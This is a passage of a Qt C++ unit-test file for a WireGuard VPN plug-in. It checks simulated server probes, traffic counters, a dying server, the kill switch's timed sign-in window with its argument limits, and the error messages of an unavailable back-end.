        QTest::newRow("live server") << QStringLiteral("198.51.100.7") << true;
        QTest::newRow("server gone") << kDyingServer << false;
    }

    void simulatedProbe()
    {
        QFETCH(QString, server);
        QFETCH(bool, answered);
        plugins::WireGuardSettings settings = simulatedWithADyingServer();
        settings.simulated.trafficInterval = 1h; // only the probe moves the counters
        // With no delay the dying server is gone as soon as the connection stands. The settings
        // must be complete before they are handed to the Rig.
        settings.simulated.dyingAfter = 0ms;
        Rig rig(settings);
        rig.initialize();
        // Before any start there is nothing to send a probe through, and the operation fails
        // instead of doing nothing.
        QCOMPARE(rig.failureOf(QStringLiteral("probe")), QStringLiteral("No tunnel is up to send a probe through."));
        rig.start(minimalConfig(), server);
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));
        // Runs the event loop briefly so that the end of the server, due after 0 ms, takes effect
        // before the counters are read.
        QTest::qWait(10); // the server's end, when it is one that dies
        const qint64 received = rig.counter("rxBytes");
        const qint64 sent = rig.counter("txBytes");

        // The probe succeeds for a dead server too. Its silence shows only in the counters.
        QCOMPARE(rig.failureOf(QStringLiteral("probe")), QString());

        QVERIFY(rig.counter("txBytes") > sent);
        // For the live server rxBytes must grow as well; for the dead one it must stay where it
        // was while txBytes grows.
        QCOMPARE(rig.counter("rxBytes") > received, answered);
    }

    // A dying server carries traffic, then falls silent under a tunnel that still reads
    // "connected", and from then on cannot be reached; other servers are not affected.
    void simulatedDyingServer()
    {
        Rig rig(simulatedWithADyingServer());
        rig.initialize();
        rig.start(minimalConfig(), kDyingServer);
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));
        const qint64 early = rig.counter("rxBytes");
        // Must happen within the 200 ms the server has left, which is about ten traffic intervals
        // of 20 ms.
        QTRY_VERIFY(rig.counter("rxBytes") > early);

        QTest::qWait(300); // past dyingAfter
        const qint64 received = rig.counter("rxBytes");
        const qint64 sent = rig.counter("txBytes");
        const qint64 handshake = rig.counter("latestHandshake");
        // Long enough for the counters to move if traffic were still being counted.
        QTest::qWait(100); // five intervals
        QCOMPARE(rig.counter("rxBytes"), received);
        QCOMPARE(rig.counter("txBytes"), sent);
        QCOMPARE(rig.counter("latestHandshake"), handshake);
        // The stage gives no hint that the server is gone; a client can only tell from counters
        // that stand still.
        QCOMPARE(rig.stage(), QStringLiteral("connected"));
        rig.call(QStringLiteral("probe"));
        // Sending still works after the server's end, so txBytes rises while the line below finds
        // rxBytes unchanged.
        QVERIFY(rig.counter("txBytes") > sent);
        QCOMPARE(rig.counter("rxBytes"), received);

        // The server is already dead at this start, so the tunnel never gets past "connecting".
        rig.start(minimalConfig(), kDyingServer);
        // A live server would be connected after 40 + 40 = 80 ms, so 200 ms shows that this one is
        // stuck.
        QTest::qWait(200); // well past the connecting delay
        QCOMPARE(rig.stage(), QStringLiteral("connecting"));
        // Replaces the stuck attempt without a stop and leads to a live server, so the death is
        // tied to the address and not to the back-end as a whole.
        rig.start(minimalConfig(), QStringLiteral("198.51.100.7"));
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));
    }

    // The sign-in window lifts the simulated block and puts it back, with the events a real one
    // sends; it opens only over a block without a tunnel, and a start closes it.
    void simulatedSignInWindow()
    {
        Rig rig(simulated());
        // Attached before the first call, so that no event is missed.
        QSignalSpy events(&rig.channel(), &engine::Channel::event);
        rig.initialize();
        const QVariantMap oneSecond{{"seconds", 1}};
        // Without a kill switch there is no block to lift, and the request is refused.
        QCOMPARE(rig.failureOf(QStringLiteral("openForSignIn"), oneSecond),
                 QStringLiteral("The kill switch is not blocking, so nothing needs to be lifted for signing in to "
                                "this network."));
        // The last argument turns the kill switch on, which the later steps need.
        rig.start(minimalConfig(), QStringLiteral("198.51.100.7"), true);
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));
        QCOMPARE(rig.failureOf(QStringLiteral("openForSignIn"), oneSecond),
                 QStringLiteral("The kill switch's block can only be lifted for signing in to a network while no "
                                "tunnel is up."));
        // Takes the tunnel down but leaves the block in place, the one state in which the window
        // may open.
        rig.call(QStringLiteral("stop"), {{"keepBlock", true}});
        QCOMPARE(lastEvent(events, "blocking", "blocking"), QVariant(true));

        // Read before the request, to give the lower bound for the closing time below.
        const qint64 asked = QDateTime::currentSecsSinceEpoch();
        rig.call(QStringLiteral("openForSignIn"), oneSecond);
        QCOMPARE(lastEvent(events, "blocking", "blocking"), QVariant(false));
        const qint64 openUntil = lastEvent(events, "signInWindow", "openUntil").toLongLong();
        // The expected end is one second after the request, but the clock may tick in between. If
        // the request is made at second 100, 101 passes, and 102 passes too once the clock shows
        // 101.
        QVERIFY(openUntil >= asked + 1 && openUntil <= QDateTime::currentSecsSinceEpoch() + 1);
        // An openUntil of 0 reports that the window has closed. The window lasts a second, so the
        // time limit of 3 seconds leaves some slack.
        QTRY_COMPARE_WITH_TIMEOUT(lastEvent(events, "signInWindow", "openUntil"), QVariant(qint64(0)), 3000);
        QCOMPARE(lastEvent(events, "blocking", "blocking"), QVariant(true));

        // Ten minutes cannot run out during the test, so the closing seen below comes from the
        // start.
        rig.call(QStringLiteral("openForSignIn"), {{"seconds", 600}});
        rig.start();
        QCOMPARE(lastEvent(events, "signInWindow", "openUntil"), QVariant(qint64(0)));
    }

    void signInSecondsAreBounded_data()
    {
        QTest::addColumn<QVariant>("seconds");
        // An invalid value here means that the argument is left out of the call altogether.
        QTest::newRow("none") << QVariant();
        QTest::newRow("zero") << QVariant(0);
        // The accepted range is 1 to 600, so this row and the one before lie just outside its two
        // ends.
        QTest::newRow("over ten minutes") << QVariant(601);
        QTest::newRow("text") << QVariant(QStringLiteral("soon"));
    }

    void signInSecondsAreBounded()
    {
        QFETCH(QVariant, seconds);
        // The plug-in is neither initialised nor blocking here, yet the error is about the
        // seconds: the argument is checked before the state of the tunnel.
        Rig rig(simulated());
        QVariantMap arguments;
        if (seconds.isValid()) {
            arguments.insert(QStringLiteral("seconds"), seconds);
        }
        QCOMPARE(rig.failureOf(QStringLiteral("openForSignIn"), arguments),
                 QStringLiteral("\"openForSignIn\" needs \"seconds\": a whole number from 1 to 600."));
    }

    void unknownOperationFails()
    {
        Rig rig(simulated());
        // The message repeats the name it was given, and the check does not depend on an earlier
        // initialize.
        QCOMPARE(rig.failureOf(QStringLiteral("reboot")),
                 QStringLiteral("The WireGuard tunnel plug-in has no operation \"reboot\"."));
    }

    // --- The unavailable back-end at the channel ---

    void unavailableNeverPretends()
    {
        // Default-constructed settings select the unavailable back-end, unlike an empty argument
        // list, which parses to system.
        Rig rig(plugins::WireGuardSettings{});
        rig.initialize();
        // The configuration is valid and initialize succeeded, so the refusal is due to the
        // back-end alone.
        QCOMPARE(rig.failureOf(QStringLiteral("start"), {{"wgQuickConfig", minimalConfig()}}),
                 QString::fromLatin1(plugins::wireguard::kTunnelUnavailableMessage));
        QCOMPARE(rig.stage(), QStringLiteral("disconnected"));
        // Stopping without a tunnel is no error and leaves the stage as it was.
        rig.call(QStringLiteral("stop"));
        QCOMPARE(rig.stage(), QStringLiteral("disconnected"));
        QCOMPARE(rig.call(QStringLiteral("traffic")), QVariant());
        // The message differs from the simulated back-end's: it adds that no tunnel can come up in
        // this build at all.
        QCOMPARE(rig.failureOf(QStringLiteral("probe")),
                 QStringLiteral("No tunnel is up to send a probe through: this build cannot bring up a real WireGuard "
                                "tunnel."));
        QCOMPARE(rig.failureOf(QStringLiteral("openForSignIn"), {{"seconds", 60}}),
                 QStringLiteral("This build cannot bring up a real WireGuard tunnel and never blocks traffic, so "
                                "nothing needs to be lifted for signing in to a network."));
    }
};

// Creates a QCoreApplication before the tests run. The timers and the event loop need it, and so
// does the program path used in arguments_data.
QTEST_GUILESS_MAIN(WireGuardPluginTest)
#include "tst_plugin_wireguard.moc"
